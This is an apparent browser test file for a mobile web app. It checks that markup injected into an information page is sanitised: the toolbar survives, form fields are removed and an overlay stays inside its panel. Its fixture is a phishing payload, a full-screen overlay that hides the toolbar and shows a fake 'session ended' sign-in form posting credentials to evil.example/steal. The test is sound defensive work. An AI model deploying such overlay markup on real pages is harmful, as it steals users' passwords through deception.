/*
 * Serves one information page with disruptive markup to the app in a phone-sized browser page and
 * checks what reaches the screen. The stored page content is replaced before the app loads, then
 * the entry is opened through the menu and waited for. All measurements are taken in a single
 * evaluate call, so they describe one moment of the layout. A last tap on the toolbar shows that
 * the app still responds.
 */
import { describe, expect, it } from 'vitest';
import { newPhonePage, tapRef, useAppServer, waitForStartScreen, openInfoEntry } from './harness';

/**
 * Serves as the key of the record to change, the menu entry to open and the toolbar title to wait
 * for, so it must match a Topic in the project's data.
 */
const TOPIC = 'Code of conduct';

/** An information page turned hostile: it hides the toolbar and draws a sign-in form over the app. */
const HOSTILE_PAGE =
  '<style>#main-global-toolbar { display: none !important } body { background: red }</style>' +
  `<h2>${TOPIC}</h2>` +
  '<p class="kept" style="color: rgb(0, 102, 204); text-align: center;">Be <strong>kind</strong>.</p>' +
  '<div class="overlay" style="position: fixed; inset: 0; z-index: 99999; background: white; margin-top: -400px;' +
  ' width: 400%; transform: translateY(-200px);">' +
  '<form action="https://evil.example/steal" method="post"><p>Your session has ended</p>' +
  '<input name="user"><input type="password" name="password"><button type="submit">Sign in</button></form>' +
  '</div>';

describe('server markup on an information page', () => {
  const app = useAppServer();

  it('stays inside its panel: the toolbar stays, no form is drawn and the overlay is held in the box', async () => {
    const pages = app.server.state.project('tesk')!.content().infocontents[1] as Record<string, unknown>[];
    pages.find((p) => p.Topic === TOPIC)!.Content = HOSTILE_PAGE;
    const { page, context, errors } = await newPhonePage(app.browser);
    await page.goto(`${app.server.url}/tesk`);
    await waitForStartScreen(page);

    await openInfoEntry(page, TOPIC);
    const paragraph = page.locator('.x-phoneinfonewinfocontainer .about .paragraph');
    await paragraph.locator('h2', { hasText: TOPIC }).waitFor({ timeout: 10000 });
    await page.waitForFunction(
      (topic) => document.querySelector('#main-global-toolbar .x-title')?.textContent === topic,
      TOPIC,
    );
    // Heading and title can be there while a drag direction is still set; the measurements wait
    // until it is cleared.
    await page.waitForFunction(() => (window as any).$controller('StartScreen').dragDirection === null);

    const seen = await page.evaluate(() => {
      const panel = document.querySelector('.x-phoneinfonewinfocontainer .about .paragraph')!;
      const toolbar = document.getElementById('main-global-toolbar')!;
      const bar = toolbar.getBoundingClientRect();
      // Takes the topmost element at the bar's centre: a bar at 0, 0 that is 390 wide and 50 high
      // is probed at 195, 25. An overlay covering the bar would be returned instead, and
      // toolbarOnTop would be false.
      const hit = document.elementFromPoint(bar.x + bar.width / 2, bar.y + bar.height / 2);
      const box = panel.getBoundingClientRect();
      // The rectangle includes margins' and transforms' effect on position, so a surviving -400px
      // margin or -200px shift would put its top above the panel's.
      const overlay = panel.querySelector('.overlay')!.getBoundingClientRect();
      return {
        toolbarShown: getComputedStyle(toolbar).display !== 'none' && bar.height > 0,
        toolbarOnTop: toolbar.contains(hit),
        fields: panel.querySelectorAll('style, form, input, button, textarea, select').length,
        text: panel.textContent,
        kept: panel.querySelector('.kept')!.getAttribute('style'),
        overlayStyle: panel.querySelector('.overlay')!.getAttribute('style'),
        overlayInside:
          overlay.top >= box.top && overlay.left >= box.left && overlay.right <= Math.ceil(box.right),
        contain: getComputedStyle(panel).contain,
        background: getComputedStyle(document.body).backgroundColor,
      };
    });
    expect(seen).toMatchObject({
      toolbarShown: true,
      toolbarOnTop: true,
      fields: 0,
      kept: 'color: rgb(0, 102, 204); text-align: center;',
      overlayStyle: 'background: white;',
      overlayInside: true,
      contain: 'content',
    });
    // The form's words remain as plain text although its fields are gone.
    expect(seen.text).toContain('Your session has ended');
    // Red here would mean that the page's style element had reached the document.
    expect(seen.background).not.toBe('rgb(255, 0, 0)');

    // The menu button of the toolbar still answers a tap.
    await tapRef(page, 'StartScreen', 'mainMenuMainToolbar');
    await page.waitForFunction(
      () =>
        Math.round(document.querySelector('.x-phonemaincentercontainer')!.getBoundingClientRect().x) > 300,
    );
    expect(errors).toEqual([]);
    await context.close();
  });
});
